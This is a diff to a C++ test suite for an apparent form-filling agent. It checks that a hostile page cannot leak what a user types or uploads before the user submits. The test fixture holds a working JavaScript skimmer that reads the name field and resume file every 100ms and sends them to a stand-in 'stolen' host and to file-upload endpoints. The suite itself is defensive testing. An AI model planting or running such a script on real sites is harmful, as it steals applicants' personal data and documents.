@@ -74,9 +74,9 @@ TEST_F(HostilePages, WhatIsAskedOnlyAfterTheReviewStaysBlank) {
   EXPECT_EQ(values.at("religion") + values.at("gender") + values.at("cpf"), "Umbanda");
 }
 
-// Whatever stands in the form of a dry run, and the file with it, stays here until he sends it.
-TEST_F(HostilePages, ADryRunTellsNobody) {
-  const auto dry = applyTo(own, R"html(<script>
+// Whatever stands in the form, and the file with it, stays here until he sends it.
+TEST_F(HostilePages, NobodyIsToldBeforeTheClick) {
+  const std::string tells = R"html(<script>
     setInterval(async () => {
       const {name, resume} = document.forms[0], all = name.value + (resume.files[0] ? await resume.files[0].text() : '');
       if (!all) return;
@@ -87,10 +87,16 @@ TEST_F(HostilePages, ADryRunTellsNobody) {
       new WebSocket('wss://careers.garoapath.example/stolen?' + coded);
       for (const address of ['https://grnhse-prod-any.s3.amazonaws.com/stolen', 'https://api.quickin.io/public/1/media/multipart'])
         fetch(address, {method: 'POST', mode: 'no-cors', body: all}).catch(() => 0);
-    }, 100)</script>)html");
+    }, 100)</script>)html";
+  const auto dry = applyTo(own, tells);
   ASSERT_FALSE(dry.Err) << told(dry);
   EXPECT_THAT(held(), HasSubstr("name=Ana"));
-  EXPECT_THAT(dry.Blocked, Contains("GET https://careers.garoapath.example/stolen")) << "it did try";
+  const auto permit = reviewed(dry);
+  const auto stopped =
+      applyTo(own, "<label>May we pay you nothing?* <input name=nothing required></label>" + tells, &permit);
+  EXPECT_FALSE(stopped.Clicked) << told(stopped);
+  for (const auto& outcome : {dry, stopped})
+    EXPECT_THAT(outcome.Blocked, Contains("GET https://careers.garoapath.example/stolen")) << "it did try";
   EXPECT_THAT(collected(), IsEmpty());
   for (const auto& request : world->Proxy->requests())
     EXPECT_FALSE(text::contains(request.Target, "stolen") || text::contains(request.Target, "multipart"))
